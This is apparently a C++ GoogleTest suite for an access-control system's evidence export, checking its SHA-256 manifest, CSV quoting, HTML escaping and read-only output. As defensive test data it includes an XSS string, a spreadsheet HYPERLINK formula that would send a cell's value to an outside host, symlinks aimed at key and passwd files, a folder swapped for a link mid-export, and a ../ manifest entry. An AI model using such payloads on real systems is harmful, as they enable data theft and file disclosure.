// The evidence export: what the folder holds, that its manifest verifies (here and with the real
// sha256sum) and stops verifying after any change, and that nothing planted is followed.

#include <gtest/gtest.h>

#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include "evidence/evidence.h"
#include "platform/codepage.h"
#include "platform/files.h"
#include "tests/admin/admin_run.h"
#include "tests/support/temp_dir.h"
#include "utility/text.h"

namespace vantor {
namespace {

namespace fs = std::filesystem;
using test::TempDir;

// The records of an RFC 4180 text (CR LF between records; quoted fields may hold anything).
std::vector<std::vector<std::string>> parse_csv(const std::string& text) {
    // The list starts with one empty record so the first field has a place to go. Fields are added
    // only at a comma or at CR LF, so every record, the last one included, is expected to end with
    // CR LF. The empty record that follows is dropped at the end.
    std::vector<std::vector<std::string>> records(1);
    std::string field;
    bool quoted = false;
    // A quote opens quoting only at the start of a field that has not yet been quoted. After the
    // closing quote, further quote characters are kept as plain text.
    bool was_quoted = false;
    for (std::size_t i = 0; i < text.size(); ++i) {
        const char c = text[i];
        if (quoted) {
            // Inside quotes, "" stands for one literal quote and a lone " ends the quoting. For
            // example, "say ""hi""" reads as say "hi".
            if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"' && field.empty() && !was_quoted) {
            quoted = was_quoted = true;
        } else if (c == ',') {
            records.back().push_back(field);
            field.clear();
            was_quoted = false;
        } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
            records.back().push_back(field);
            field.clear();
            was_quoted = false;
            records.emplace_back();
            ++i;
        } else {
            field += c;
        }
    }
    if (records.back().empty()) {
        records.pop_back();
    }
    return records;
}

// Runs a shell command in `dir`; its exit status.
int run_in(const fs::path& dir, const std::string& command) {
    // The directory is shell-quoted before cd, and the command's output is discarded, so only its
    // status matters.
    const std::string line =
        "cd " + test::shell_quoted(dir.string()) + " && " + command + " >/dev/null 2>&1";
    const int status = std::system(line.c_str());
    // std::system returns a wait status. A command killed by a signal gives -1 instead of an exit
    // code.
    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

// Each test exports to ".\\export" and reads the result under out_. The fixture puts two photos
// under img/ and a third under other/, which shares the name of one img/ file but not its bytes.
class EvidenceExport : public ::testing::Test {
protected:
    EvidenceExport() {
        dir_.write("img/110101199001011234.jpg", photo_a_);
        dir_.write("img/220202199202022345.bmp", photo_b_);
        dir_.write("other/220202199202022345.bmp", "another photo of the same name");
    }

    // Photo paths are given as the rows supply them: relative, with a leading ".\\" and
    // backslashes between parts.
    EvidenceRow row(const std::string& time, const std::string& name, const std::string& id,
                    const std::string& photo) const {
        EvidenceRow r;
        r.record.swipe_time = time;
        r.record.name = name;
        r.record.id_number = id;
        r.record.sex = gbk("男");
        r.record.device = gbk("东门入口") + "-192.168.1.20:6000";
        r.record.verify_result = gbk("正常");
        r.record.door_state = "2";
        r.record.contact() = "110";
        r.door_state = gbk("手动开门");
        r.memo = gbk("来访登记");
        r.photo_path = photo;
        return r;
    }

    // The six rows cover the photo cases. The third reuses the first row's file, which is copied
    // once. The fourth names another file with the same base name, saved as -2. The fifth points
    // at a file that does not exist. The last has no photo.
    std::vector<EvidenceRow> rows() const {
        return {
            row("2026-03-05 08:00:00", gbk("张三"), "110101199001011234",
                ".\\img\\110101199001011234.jpg"),
            row("2026-03-05 08:30:00", gbk("李四"), "220202199202022345",
                ".\\img\\220202199202022345.bmp"),
            row("2026-03-05 09:00:00", gbk("张三"), "110101199001011234",
                ".\\img\\110101199001011234.jpg"), // the same photo: copied once
            row("2026-03-05 09:30:00", gbk("李四"), "220202199202022345",
                ".\\other\\220202199202022345.bmp"), // another file of the same name
            row("2026-03-05 10:00:00", gbk("王五"), "330303199303033456", ".\\img\\gone.jpg"),
            row("2026-03-05 10:30:00", gbk("赵六"), "440404199404044567", ""),
        };
    }

    EvidenceInfo info() const {
        return {gbk("东门值班台"), gbk("张三"), "2026-03-05 11:00:00", gbk("姓名含“张”")};
    }

    // The explicit length of 18 keeps the two bytes after the embedded NUL. Without it, the string
    // would stop at the NUL.
    const std::string photo_a_ = std::string("\xFF\xD8\xFF\xE0 jpeg bytes \x00\x01", 18);
    const std::string photo_b_ = "BM bitmap bytes";
    TempDir dir_{true};
    const fs::path out_ = dir_.path() / "export";
};

TEST_F(EvidenceExport, WritesTheFolderWhoseManifestVerifies) {
    const EvidenceResult result = export_evidence(".\\export", rows(), info());
    ASSERT_TRUE(result.ok) << gbk_to_utf8(result.message);
    // The counts are 6 rows and 3 photos (two from img/, one from other/). Only gone.jpg counts as
    // missing; the row with an empty path does not.
    EXPECT_EQ(result.rows, 6);
    EXPECT_EQ(result.photos, 3);
    EXPECT_EQ(result.missing_photos, 1);
    EXPECT_NE(result.message.find(gbk("已导出6条记录、3张照片")), std::string::npos)
        << gbk_to_utf8(result.message);

    EXPECT_EQ(TempDir::read(out_ / "photos/110101199001011234.jpg"), photo_a_);
    EXPECT_EQ(TempDir::read(out_ / "photos/220202199202022345.bmp"), photo_b_);
    EXPECT_EQ(TempDir::read(out_ / "photos/220202199202022345-2.bmp"),
              "another photo of the same name");
    const std::string sums = TempDir::read(out_ / "SHA256SUMS");
    // The manifest digest is the SHA-256 of the SHA256SUMS file itself. Each line is the hex
    // digest, two spaces, then the path relative to the folder.
    EXPECT_EQ(result.manifest_digest, sha256_hex(sums));
    EXPECT_NE(sums.find(sha256_hex(photo_a_) + "  photos/110101199001011234.jpg\n"),
              std::string::npos)
        << sums;
    for (const char* name : {"  index.html\n", "  records.csv\n"}) {
        EXPECT_NE(sums.find(name), std::string::npos) << sums;
    }

    const EvidenceCheck check = verify_evidence(out_.string());
    EXPECT_TRUE(check.ok);
    // Five files are checked (three photos, records.csv and index.html); the manifest is not among
    // them. The message after << is evaluated only on failure, so front() is never called on an
    // empty list.
    EXPECT_EQ(check.files, 5);
    EXPECT_TRUE(check.problems.empty()) << check.problems.front();
    // The system sha256sum with --strict must accept the same manifest.
    EXPECT_EQ(run_in(out_, "sha256sum --strict -c SHA256SUMS"), 0);

    const test::AdminResult admin = test::run_admin("verify-export " + test::shell_quoted(out_));
    EXPECT_EQ(admin.status, 0) << admin.out;
    EXPECT_NE(admin.out.find("verified: 5 files"), std::string::npos) << admin.out;
}

TEST_F(EvidenceExport, CsvHoldsEveryFieldQuotedAsRfc4180Says) {
    std::vector<EvidenceRow> tricky = {rows()[0]};
    tricky[0].record.name = gbk("张,三");
    tricky[0].record.address = "line one\r\nline \"two\"\n";
    tricky[0].memo = gbk("备注：“引号”, \"quoted\"");
    tricky[0].record.aux_19() = "  blanks kept  ";
    ASSERT_TRUE(export_evidence(".\\export", tricky, info()).ok);
    const std::string csv = TempDir::read(out_ / "records.csv");
    // The CSV starts with a UTF-8 byte-order mark, and its fields equal UTF-8 literals, so GBK
    // inputs are converted on export.
    ASSERT_EQ(csv.rfind("\xEF\xBB\xBF", 0), 0u); // the byte-order mark
    EXPECT_TRUE(is_valid_utf8(csv));
    // substr(3) skips the three bytes of the byte-order mark before parsing.
    const auto records = parse_csv(csv.substr(3));
    ASSERT_EQ(records.size(), 2u);
    const std::vector<std::string> header = {"swipe_time",      "name",        "sex",
                                             "nation",          "birthday",    "address",
                                             "id_number",       "authority",   "valid_from",
                                             "valid_until",     "device",      "verify_result",
                                             "door_state",      "aux_13",      "direction_code",
                                             "aux_15",          "door_number", "fugitive_category",
                                             "contact",         "aux_19",      "memo",
                                             "door_state_name", "photo",       "photo_status"};
    EXPECT_EQ(records[0], header);
    const std::vector<std::string>& r = records[1];
    // Every row has exactly as many fields as the 24 header names, whatever its texts hold.
    ASSERT_EQ(r.size(), header.size());
    EXPECT_EQ(r[0], "2026-03-05 08:00:00");
    EXPECT_EQ(r[1], "张,三");
    EXPECT_EQ(r[5], "line one\r\nline \"two\"\n");
    EXPECT_EQ(r[6], "110101199001011234");
    EXPECT_EQ(r[10], "东门入口-192.168.1.20:6000");
    EXPECT_EQ(r[12], "2");
    EXPECT_EQ(r[18], "110");
    EXPECT_EQ(r[19], "  blanks kept  ");
    EXPECT_EQ(r[20], "备注：“引号”, \"quoted\"");
    EXPECT_EQ(r[21], "手动开门");
    EXPECT_EQ(r[22], "photos/110101199001011234.jpg");
    EXPECT_EQ(r[23], "included");

    // csv_field quotes a text only when it holds a comma, quote, CR or LF, and doubles each quote
    // inside. An empty text stays empty, not "".
    for (const auto& [text, field] :
         std::vector<std::pair<std::string, std::string>>{{"plain", "plain"},
                                                          {"a,b", "\"a,b\""},
                                                          {"say \"hi\"", "\"say \"\"hi\"\"\""},
                                                          {"cr\r", "\"cr\r\""},
                                                          {"lf\n", "\"lf\n\""},
                                                          {"", ""}}) {
        EXPECT_EQ(csv_field(text), field) << text;
    }
}

TEST_F(EvidenceExport, MissingPhotosAreListedAsMissing) {
    ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
    const auto records = parse_csv(TempDir::read(out_ / "records.csv").substr(3));
    // Seven records: the header and six rows.
    ASSERT_EQ(records.size(), 7u);
    // Row four is the other/ file, whose name clashed with the img/ one, so it got the -2 suffix.
    EXPECT_EQ(records[4][22], "photos/220202199202022345-2.bmp");
    // A missing file leaves the photo field empty and its status "missing". A row with no photo
    // path gets "none".
    EXPECT_EQ(records[5][22], "");
    EXPECT_EQ(records[5][23], "missing");
    EXPECT_EQ(records[6][23], "none");
    const std::string html = TempDir::read(out_ / "index.html");
    EXPECT_NE(html.find("照片缺失"), std::string::npos);
    EXPECT_NE(html.find("无照片"), std::string::npos);
}

TEST_F(EvidenceExport, HtmlShowsTheRowsWithTheirPhotosEveryTextEscaped) {
    std::vector<EvidenceRow> tricky = {rows()[0]};
    tricky[0].record.name = "<script>alert('x')</script>";
    tricky[0].memo = "a & b \"c\"";
    EvidenceInfo who = info();
    who.filter = "<b>name</b>";
    // This photo name holds a space, &, < and >. The file is copied under that same name, while
    // the img src percent-encodes it.
    dir_.write("img/a b&<c>.jpg", "photo with a name to escape");
    tricky.push_back(rows()[1]);
    tricky[1].photo_path = ".\\img\\a b&<c>.jpg";
    ASSERT_TRUE(export_evidence(".\\export", tricky, who).ok);
    const std::string html = TempDir::read(out_ / "index.html");
    EXPECT_TRUE(is_valid_utf8(html));
    EXPECT_NE(html.find("<meta charset=\"utf-8\">"), std::string::npos);
    EXPECT_EQ(html.find("<script>"), std::string::npos);
    EXPECT_EQ(html.find("<b>"), std::string::npos);
    EXPECT_NE(html.find("&lt;script&gt;alert(&#39;x&#39;)&lt;/script&gt;"), std::string::npos);
    EXPECT_NE(html.find("a &amp; b &quot;c&quot;"), std::string::npos);
    EXPECT_NE(html.find("&lt;b&gt;name&lt;/b&gt;"), std::string::npos);
    EXPECT_NE(html.find("东门值班台"), std::string::npos);
    EXPECT_NE(html.find("<img src=\"photos/110101199001011234.jpg\""), std::string::npos);
    EXPECT_NE(html.find("<img src=\"photos/a%20b%26%3Cc%3E.jpg\""), std::string::npos) << html;
    EXPECT_EQ(TempDir::read(out_ / "photos/a b&<c>.jpg"), "photo with a name to escape");
    // html_escape maps all five characters: <, &, >, " and '.
    EXPECT_EQ(html_escape("<&>\"'"), "&lt;&amp;&gt;&quot;&#39;");
    EXPECT_TRUE(verify_evidence(out_.string()).ok);
}

TEST_F(EvidenceExport, AnyChangeStopsItVerifying) {
    // sha256sum_notices is false for the added file and for the link. sha256sum -c checks only the
    // names listed, and it follows a link to identical bytes.
    struct Case {
        const char* what;
        std::function<void(const fs::path&)> change;
        const char* problem;
        bool sha256sum_notices;
    };
    const std::vector<Case> cases = {
        {"one byte of a photo",
         [](const fs::path& out) {
             std::fstream f(out / "photos/110101199001011234.jpg",
                            std::ios::in | std::ios::out | std::ios::binary);
             // Overwrites one byte in the middle of the 18-byte photo, so only its digest changes.
             f.seekp(5);
             f.put('X');
         },
         "photos/110101199001011234.jpg: changed", true},
        {"a file removed", [](const fs::path& out) { fs::remove(out / "records.csv"); },
         "records.csv: missing", true},
        {"a file added",
         [](const fs::path& out) { std::ofstream(out / "photos/extra.jpg") << "added"; },
         "photos/extra.jpg: not in the manifest", false},
        {"a photo replaced by a link",
         [](const fs::path& out) {
             const fs::path photo = out / "photos/220202199202022345.bmp";
             fs::rename(photo, out.parent_path() / "moved.bmp");
             fs::create_symlink(out.parent_path() / "moved.bmp", photo);
         },
         "photos/220202199202022345.bmp: a symbolic link, not followed", false},
        {"a manifest line that leaves the folder",
         [](const fs::path& out) {
             std::ofstream(out / "SHA256SUMS", std::ios::app)
                 << std::string(64, '0') << "  ../img/gone.jpg\n";
         },
         "the name ../img/gone.jpg is not one of this folder", true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // Exports are read-only, so the folder is unsealed before it is removed. moved.bmp, left
        // behind by the link case, is also removed.
        TempDir::unseal(out_);
        fs::remove_all(out_);
        fs::remove(dir_.path() / "moved.bmp");
        ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
        // The fresh export verifies before the change, so the failure that follows comes from the
        // change alone.
        ASSERT_TRUE(verify_evidence(out_.string()).ok);
        TempDir::unseal(out_);
        c.change(out_);
        const EvidenceCheck check = verify_evidence(out_.string());
        EXPECT_FALSE(check.ok);
        bool named = false;
        for (const std::string& problem : check.problems) {
            // The case passes if any reported problem contains the expected text.
            named = named || problem.find(c.problem) != std::string::npos;
        }
        EXPECT_TRUE(named) << (check.problems.empty() ? "no problem" : check.problems.front());
        if (c.sha256sum_notices) {
            EXPECT_NE(run_in(out_, "sha256sum --strict -c SHA256SUMS"), 0);
        }
        const test::AdminResult admin =
            test::run_admin("verify-export " + test::shell_quoted(out_));
        // verify-export exits with status 1 and prints the problem and "NOT verified".
        EXPECT_EQ(admin.status, 1) << admin.out;
        EXPECT_NE(admin.out.find(c.problem), std::string::npos) << admin.out;
        EXPECT_NE(admin.out.find("NOT verified"), std::string::npos) << admin.out;
    }
}

TEST_F(EvidenceExport, RefusesAFolderThatIsNotNewAndEmpty) {
    const fs::path elsewhere = dir_.path() / "elsewhere";
    fs::create_directory(elsewhere);
    struct Case {
        const char* what;
        std::function<void()> plant;
        bool refused;
    };
    const std::vector<Case> cases = {
        {"a folder with a file", [this] { dir_.write("export/old.txt", "older"); }, true},
        {"a folder with an empty folder", [this] { fs::create_directories(out_ / "photos"); },
         true},
        {"a file", [this] { dir_.write("export", "a file"); }, true},
        {"a link to an empty folder", [&] { fs::create_directory_symlink(elsewhere, out_); }, true},
        {"an empty folder", [this] { fs::create_directory(out_); }, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        TempDir::unseal(out_);
        fs::remove_all(out_);
        c.plant();
        // Entries are counted through the name, following a link, so a refused export can be shown
        // to have added nothing.
        const auto before = fs::exists(out_) && fs::is_directory(out_)
                                ? std::distance(fs::directory_iterator(out_), {})
                                : 0;
        const EvidenceResult result = export_evidence(".\\export", rows(), info());
        EXPECT_EQ(result.ok, !c.refused) << gbk_to_utf8(result.message);
        if (c.refused) {
            EXPECT_FALSE(result.message.empty());
            if (fs::is_directory(out_)) {
                EXPECT_EQ(std::distance(fs::directory_iterator(out_), {}), before);
            }
        }
    }
    // Nothing was written through the link: its target stays empty.
    EXPECT_TRUE(fs::is_empty(elsewhere));
}

TEST_F(EvidenceExport, APhotoLinkIsNotFollowed) {
    // Whoever can write the photo store could point a photo's name at a private file.
    const std::string secret = dir_.write("private/key", "SECRET KEY MATERIAL");
    fs::remove(dir_.path() / "img/110101199001011234.jpg");
    fs::create_symlink(secret, dir_.path() / "img/110101199001011234.jpg");
    const EvidenceResult result = export_evidence(".\\export", rows(), info());
    ASSERT_TRUE(result.ok);
    // Both rows naming the linked photo count as missing, as does the gone file, for a total of 3.
    EXPECT_EQ(result.missing_photos, 3); // the two rows of the linked photo, and the gone one
    for (const auto& entry : fs::recursive_directory_iterator(out_)) {
        if (entry.is_regular_file()) {
            // No regular file of the export holds any byte of the link's target.
            EXPECT_EQ(TempDir::read(entry.path()).find("SECRET"), std::string::npos)
                << entry.path();
        }
    }
    EXPECT_TRUE(verify_evidence(out_.string()).ok);

    // A link given to the check is not followed either.
    fs::create_directory_symlink(out_, dir_.path() / "link-to-export");
    // The check refuses a folder path that is itself a link, and names that as its first problem.
    const EvidenceCheck check = verify_evidence((dir_.path() / "link-to-export").string());
    EXPECT_FALSE(check.ok);
    ASSERT_FALSE(check.problems.empty());
    EXPECT_NE(check.problems[0].find("a symbolic link, not followed"), std::string::npos);
}

// A text from the message, the database or the operator that a spreadsheet would run as a
// formula gets a leading "'" in the CSV; the page keeps it exactly and says so.
TEST_F(EvidenceExport, CsvCellsThatASpreadsheetWouldRunAreNeutralised) {
    // A cell starting with =, +, -, @, a tab or CR gets a leading '. A = elsewhere, an existing
    // leading ' and an empty text are left as they are.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"=HYPERLINK(\"http://x.example/?\"&G2,\"open\")",
         "'=HYPERLINK(\"http://x.example/?\"&G2,\"open\")"},
        {"+86 110", "'+86 110"},
        {"-1+1", "'-1+1"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"a=b", "a=b"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    std::vector<EvidenceRow> many;
    for (const auto& [text, cell] : cases) {
        // The row without a photo is used, with the same text in both name and memo.
        EvidenceRow r = rows()[5];
        r.memo = text;
        r.record.name = text;
        many.push_back(r);
    }
    ASSERT_TRUE(export_evidence(".\\export", many, info()).ok);
    const auto records = parse_csv(TempDir::read(out_ / "records.csv").substr(3));
    ASSERT_EQ(records.size(), cases.size() + 1);
    const std::string html = TempDir::read(out_ / "index.html");
    for (std::size_t i = 0; i < cases.size(); ++i) {
        SCOPED_TRACE(cases[i].first);
        EXPECT_EQ(records[i + 1][1], cases[i].second);  // name
        EXPECT_EQ(records[i + 1][20], cases[i].second); // memo
        // The page shows each original text, only HTML-escaped, without the added '.
        EXPECT_NE(html.find("<td>" + html_escape(cases[i].first) + "</td>"), std::string::npos);
    }
    EXPECT_EQ(records[1][6], "440404199404044567") << "other cells as they are";
    EXPECT_NE(html.find("records.csv 中以 =、+、-、@、制表符或回车开头的单元格前加了一个单引号"),
              std::string::npos);
    EXPECT_TRUE(verify_evidence(out_.string()).ok);
}

// An export is read-only once written (files 0440, folders 0550); it still verifies, and a
// second export under its name is refused.
TEST_F(EvidenceExport, AnExportIsLeftReadOnlyAndStillVerifies) {
    ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
    const auto mode = [](const fs::path& path) {
        // symlink_status reports a link's own mode rather than its target's.
        return static_cast<unsigned>(fs::symlink_status(path).permissions());
    };
    EXPECT_EQ(mode(out_), 0550u);
    EXPECT_EQ(mode(out_ / "photos"), 0550u);
    int files = 0;
    for (const auto& entry : fs::recursive_directory_iterator(out_)) {
        if (entry.is_regular_file()) {
            EXPECT_EQ(mode(entry.path()), 0440u) << entry.path();
            ++files;
        }
    }
    // Six files are read-only: three photos, records.csv, index.html and SHA256SUMS.
    EXPECT_EQ(files, 6);
    EXPECT_TRUE(verify_evidence(out_.string()).ok);
    const test::AdminResult admin = test::run_admin("verify-export " + test::shell_quoted(out_));
    EXPECT_EQ(admin.status, 0) << admin.out;

    const std::string before = TempDir::read(out_ / "SHA256SUMS");
    const EvidenceResult again = export_evidence(".\\export", rows(), info());
    EXPECT_FALSE(again.ok);
    EXPECT_NE(again.message.find(gbk("不是空目录")), std::string::npos)
        << gbk_to_utf8(again.message);
    // The refused second export leaves the manifest untouched.
    EXPECT_EQ(TempDir::read(out_ / "SHA256SUMS"), before);
}

// A link planted as a folder of the export is reported and never read through, however the
// manifest names what lies behind it.
TEST_F(EvidenceExport, ALinkPlantedMidPathIsReportedAndNotRead) {
    const std::string secret = dir_.write("private/passwd", "root:x:0:0::/root:/bin/sh\n");
    // The check runs once with openat2 and once without it, and both paths must report the same.
    for (const bool openat2 : {true, false}) {
        SCOPED_TRACE(openat2 ? "openat2" : "openat");
        TempDir::unseal(out_);
        fs::remove_all(out_);
        ASSERT_TRUE(export_evidence(".\\export", rows(), info()).ok);
        TempDir::unseal(out_);
        // photos -> private/, and the manifest made to name private/passwd's true digest: a
        // check that followed the link would read it and call the folder verified.
        fs::rename(out_ / "photos", dir_.path() / "photos-aside");
        fs::create_directory_symlink(dir_.path() / "private", out_ / "photos");
        std::string sums;
        for (const std::string& line : split(TempDir::read(out_ / "SHA256SUMS"), "\n", false)) {
            // The real photo lines are dropped and one line naming photos/passwd with that file's
            // true digest is added. A check that read through the link would match it.
            if (line.find("  photos/") == std::string::npos) {
                sums += line + "\n";
            }
        }
        sums += sha256_hex(TempDir::read(secret)) + "  photos/passwd\n";
        dir_.write("export/SHA256SUMS", sums);

        set_openat2_enabled(openat2);
        const EvidenceCheck check = verify_evidence(out_.string());
        // openat2 is switched back on right after the call, before any assertion can end the test.
        set_openat2_enabled(true);
        EXPECT_FALSE(check.ok);
        // Only records.csv and index.html are read. Both problems are listed, in this exact order.
        EXPECT_EQ(check.files, 2); // records.csv and index.html
        const std::vector<std::string> expected = {"photos/passwd: a symbolic link, not followed",
                                                   "photos: a symbolic link, not in the manifest"};
        EXPECT_EQ(check.problems, expected);
        fs::remove(out_ / "photos");
        // The real photos folder is put back before the next pass.
        fs::rename(dir_.path() / "photos-aside", out_ / "photos");
    }
    fs::remove(out_ / "photos/220202199202022345-2.bmp"); // a file of the manifest, not the link's
    // Adds a link inside a real folder of the export. verify-export must name it as not in the
    // manifest and fail.
    fs::create_directory_symlink(dir_.path() / "private", out_ / "photos" / "inner");
    const test::AdminResult admin = test::run_admin("verify-export " + test::shell_quoted(out_));
    EXPECT_EQ(admin.status, 1) << admin.out;
    EXPECT_NE(admin.out.find("photos/inner: a symbolic link, not in the manifest"),
              std::string::npos)
        << admin.out;
}

// The export's folders swapped for a link while it writes (a test hook stands for the other
// account, at the moment each is open): nothing reaches the link's target, and the export says
// its files are not where they were asked for.
TEST_F(EvidenceExport, AFolderSwappedForALinkDuringTheExportRedirectsNothing) {
    const fs::path elsewhere = dir_.path() / "elsewhere";
    fs::create_directory(elsewhere);
    // step is the name the hook receives when the export folder or its photos folder is open. The
    // swap then happens at that moment.
    for (const std::string step : {"folder", "photos"}) {
        SCOPED_TRACE(step);
        const fs::path swapped = step == "folder" ? out_ : out_ / "photos";
        const fs::path aside = dir_.path() / ("aside-" + step);
        // The lambda captures step, swapped and aside by reference. The hook is cleared after each
        // export, before those variables go out of scope.
        set_evidence_step_hook([&](std::string_view at) {
            if (at == step) {
                fs::rename(swapped, aside);
                fs::create_directory_symlink(elsewhere, swapped);
            }
        });
        const EvidenceResult result = export_evidence(".\\export", rows(), info());
        set_evidence_step_hook({});
        EXPECT_FALSE(result.ok);
        EXPECT_NE(result.message.find(gbk("被移走或替换")), std::string::npos)
            << gbk_to_utf8(result.message);
        // The link's target stays empty, and the files are found in the moved-aside folder, where
        // the open descriptor led.
        EXPECT_TRUE(fs::is_empty(elsewhere));
        EXPECT_TRUE(fs::is_symlink(swapped));
        EXPECT_EQ(TempDir::read(aside / (step == "folder" ? "photos/110101199001011234.jpg"
                                                          : "110101199001011234.jpg")),
                  photo_a_)
            << "the files went where the descriptor led";
        // The link is removed and the export unsealed and deleted, so the next step starts without
        // an export folder.
        fs::remove(swapped);
        TempDir::unseal(out_);
        fs::remove_all(out_);
    }
}

} // namespace
} // namespace vantor
